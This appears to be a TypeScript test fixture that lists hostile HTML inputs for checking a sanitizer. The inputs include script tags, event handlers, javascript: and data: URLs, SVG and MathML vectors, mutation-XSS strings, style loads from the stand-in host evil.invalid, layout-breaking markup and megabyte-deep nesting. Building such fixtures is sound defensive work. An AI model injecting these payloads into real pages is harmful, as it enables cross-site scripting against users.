/**
 * Backend HTML that tries to run a script, load from an address it shouldn't, or break the
 * page. A payload that runs calls `__xss(name)` (or alert); addresses the app must never ask
 * for are on evil.invalid; the only pictures the allow-list may keep are on img.allowed.invalid.
 */
export interface HostileHtml {
  /**
   * A label that is distinct for each entry and separate from the marker a payload hands to
   * `__xss`. The entry "picture error handler" reports "onerror", and "body and details handlers"
   * can report "body" or "toggle", so a marker tells which of an entry's payloads ran.
   */
  name: string;
  /**
   * The markup exactly as it is to be parsed. Many strings are malformed on purpose, with unclosed
   * tags, stray quotes or closing tags in the wrong place, so tidying or balancing one removes the
   * very case it stands for.
   */
  html: string;
}

/**
 * Host only, so each use writes its own scheme in front. The entries that use it pair a picture
 * address that may stay with something that may not, such as handlers or a width of 5000px.
 */
const N = 'img.allowed.invalid';
/**
 * Carries the scheme but no closing slash, since entries append "/x.js" and the like. It is also
 * placed in unquoted attributes and in bare `url(...)`, so it must hold no space, quote, bracket
 * or ">". The protocol-relative picture and the image input in "forms" spell the host out
 * themselves and don't follow a change here.
 */
const EVIL = 'http://evil.invalid';
/**
 * Base64 lets markup full of quotes and angle brackets sit inside a double-quoted `src` without
 * escaping. `btoa` throws on characters above U+00FF, so the SVG text must stay free of Chinese,
 * or the module fails as it loads. It calls `parent.__xss` because an SVG opened as a document has
 * a window of its own, and its two markers tell the load handler from the script element.
 */
const SVG_WITH_SCRIPT = btoa(
  '<svg xmlns="http://www.w3.org/2000/svg" onload="parent.__xss(\'svg-data\')"><script>parent.__xss(\'svg-data-script\')</script></svg>',
);
/**
 * Builds deep nesting of at least `size` characters around one visible character. Both repeats use
 * the same rounded-up count, so the tags balance as long as `close` mirrors `open` in reverse
 * order. For divs, 5 + 6 = 11 characters a level, and 1048576 / 11 rounds up to 95326 levels, or
 * 1048587 characters in all. The formatting pair takes 14 characters and opens two elements each
 * time: 74899 repeats, 149798 levels. Code that recurses once per level can run out of stack on
 * these.
 */
const nested = (open: string, close: string, size: number) =>
  open.repeat(Math.ceil(size / (open.length + close.length))) + '深' + close.repeat(Math.ceil(size / (open.length + close.length)));

/**
 * Entries often put harmless text beside the payload, so dropping the whole input can be told from
 * cleaning it. The link cases hide the scheme behind mixed case, a leading space, an entity or a
 * tab, which a comparison on the raw string misses. The mutation cases rely on one string parsing
 * in two ways: with scripting off, the noscript payload is a `title` value, but with scripting on,
 * the first `</noscript>` ends the element and the picture after it becomes real. The last three
 * strings add about 3 MB when the module loads.
 */
export const HOSTILE_HTML: HostileHtml[] = [
  // script tags
  { name: 'script', html: '<p>前</p><script>__xss("script")</script><p>后</p>' },
  { name: 'script from an address', html: `<SCRIPT SRC=${EVIL}/x.js></SCRIPT><p>文</p>` },
  { name: 'script in an unknown tag', html: '<foo><script>__xss("foo")</script></foo>' },
  { name: 'template script', html: '<template><script>__xss("template")</script><img src=x onerror=__xss("template-img")></template>' },
  // event handlers
  { name: 'picture error handler', html: '<img src=x onerror=__xss("onerror")>' },
  {
    name: 'kept picture with handlers',
    html: `<img src="https://${N}/a.png" onerror="__xss('allowed-onerror')" onload="__xss('allowed-onload')">`,
  },
  {
    name: 'body and details handlers',
    html: '<body onload=__xss("body")><details open ontoggle=__xss("toggle")><summary>点</summary>文</details>',
  },
  { name: 'focus handler', html: '<input autofocus onfocus=__xss("focus")><p tabindex=0 onfocus=__xss("p-focus") autofocus>文</p>' },
  {
    name: 'media handlers',
    html: `<video poster=${EVIL}/p.png><source src=${EVIL}/v.mp4 onerror=__xss("source")></video><audio src=x onerror=__xss("audio")></audio>`,
  },
  // links and pictures with other schemes
  {
    name: 'javascript: links',
    html: '<a href="javascript:__xss(\'js\')">一</a><a href=" JaVaScRiPt:__xss(\'case\')">二</a><a href="&#106;avascript:__xss(\'entity\')">三</a><a href="java&#x09;script:__xss(\'tab\')">四</a>',
  },
  {
    name: 'data: and vbscript: links',
    html: '<a href="data:text/html,<script>__xss(\'data-link\')</script>">一</a><a href="vbscript:msgbox(1)">二</a>',
  },
  {
    name: 'javascript: and data: pictures',
    html: `<img src="javascript:__xss('js-img')"><img src="data:image/svg+xml;base64,${SVG_WITH_SCRIPT}"><img src="data:image/png;base64,iVBORw0KGgo=">`,
  },
  { name: 'relative and protocol-relative pictures', html: '<img src="/evil.png"><img src="//evil.invalid/a.png"><img src="evil.png">' },
  // svg and mathml
  { name: 'svg onload', html: '<svg onload=__xss("svg")><circle r=10 /></svg>' },
  {
    name: 'svg script and link',
    html: '<svg><script>__xss("svg-script")</script><a xlink:href="javascript:__xss(\'xlink\')"><text x=20 y=20>点</text></a></svg>',
  },
  {
    name: 'svg animation',
    html: '<svg><animate onbegin=__xss("animate") attributeName=x dur=1s /><set attributeName=onmouseover to=__xss("set") /></svg>',
  },
  {
    name: 'svg foreign object',
    html: '<svg><foreignObject><iframe srcdoc="<script>parent.__xss(\'fo\')</script>"></iframe></foreignObject></svg>',
  },
  {
    name: 'mathml link',
    html: '<math><maction actiontype=statusline xlink:href="javascript:__xss(\'math\')">点</maction><mi href="javascript:__xss(\'mi\')">x</mi></math>',
  },
  // frames and objects
  { name: 'srcdoc', html: '<iframe srcdoc="<script>parent.__xss(\'srcdoc\')</script>"></iframe>' },
  {
    name: 'frames and objects',
    html: `<iframe src="javascript:__xss('iframe')"></iframe><object data="data:text/html,<script>parent.__xss('object')</script>"></object><embed src="${EVIL}/e.swf">`,
  },
  // style with addresses
  { name: 'style sheet with url()', html: `<style>@import url(${EVIL}/a.css); p { background: url(${EVIL}/bg.png) }</style><p>文</p>` },
  {
    name: 'inline style with url() and expression',
    html: `<p style="background-image:url(${EVIL}/x.png)">一</p><div style="width:expression(__xss('expr'))">二</div><span style="text-decoration:underline;background:url(${EVIL}/y.png)">三</span>`,
  },
  {
    name: 'link, meta and base',
    html: `<link rel=stylesheet href=${EVIL}/x.css><meta http-equiv=refresh content="0;url=javascript:__xss('meta')"><base href="${EVIL}/"><a href="x">相对</a>`,
  },
  { name: 'table backgrounds', html: `<table background="${EVIL}/t.png"><tr><td background="${EVIL}/td.png">格</td></tr></table>` },
  {
    name: 'forms',
    html: '<form action="javascript:__xss(\'form\')"><button formaction="javascript:__xss(\'button\')">提交</button><input type=image src="http://evil.invalid/i.png"></form>',
  },
  // mutation XSS
  { name: 'noscript title', html: '<noscript><p title="</noscript><img src=x onerror=__xss(\'noscript\')>">' },
  { name: 'svg style id', html: '<svg></p><style><a id="</style><img src=1 onerror=__xss(\'svg-style\')>">' },
  { name: 'math mglyph style', html: '<math><mtext><table><mglyph><style><img src=x onerror=__xss("mglyph")>' },
  {
    name: 'math textarea path',
    html: '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=__xss(\'textarea\') src=1>">',
  },
  { name: 'nested forms in math', html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__xss("forms")>' },
  { name: 'comment and cdata', html: '<!--><img src=x onerror=__xss("comment")>--><![CDATA[><img src=x onerror=__xss("cdata")>]]>' },
  {
    name: 'raw text tags',
    html: '<title><img src=x onerror=__xss("title")></title><xmp><img src=x onerror=__xss("xmp")></xmp><textarea><img src=x onerror=__xss("ta")></textarea>',
  },
  // broken markup
  { name: 'broken attributes', html: '<img src="x` `<script>__xss("quote")</script>"` `><p <img src=x onerror=__xss("lt")>>文</p>' },
  { name: 'unclosed everything', html: '<div><p><b><i><u>未闭合<table><tr><td>格<a href="https://link.allowed.invalid/">链' },
  { name: 'stray closing tags', html: '</div></p></table></script></style><p>文</p></body></html>' },
  // the layout
  {
    name: 'full-screen overlay',
    html: '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:red">遮挡</div><p>文</p>',
  },
  {
    name: 'unbreakable text',
    html: `<p>${'あ'.repeat(3000)}</p><p>${'a'.repeat(3000)}</p><a href="https://link.allowed.invalid/${'x'.repeat(3000)}">https://link.allowed.invalid/${'x'.repeat(3000)}</a>`,
  },
  { name: 'preformatted long line', html: `<pre>${'一行很长的文字 '.repeat(200)}</pre><code>${'x'.repeat(2000)}</code>` },
  { name: 'wide table', html: `<table><tr>${'<td>列列列列</td>'.repeat(60)}</tr></table>` },
  { name: 'huge picture', html: `<img src="https://${N}/wide.png" width=5000 height=5000 style="width:5000px">` },
  { name: 'many columns', html: `<table><tr><td colspan=999999 rowspan=999999>格</td></tr></table>` },
  { name: '1 MB of nested divs', html: nested('<div>', '</div>', 1 << 20) },
  { name: '1 MB of nested formatting', html: nested('<b><i>', '</i></b>', 1 << 20) },
  { name: '1 MB of nested tables', html: nested('<table><tr><td>', '</td></tr></table>', 1 << 20) },
];
